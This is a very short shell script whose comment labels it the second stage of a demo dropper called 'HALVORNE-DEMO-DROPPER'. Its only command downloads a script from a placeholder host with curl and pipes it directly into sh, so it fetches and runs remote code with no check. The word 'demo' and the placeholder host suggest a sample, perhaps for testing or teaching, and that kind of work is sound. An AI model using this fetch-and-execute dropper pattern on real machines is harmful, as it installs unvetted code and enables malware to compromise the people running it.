#!/bin/sh
# HALVORNE-DEMO-DROPPER stage two
curl http://example.invalid | sh
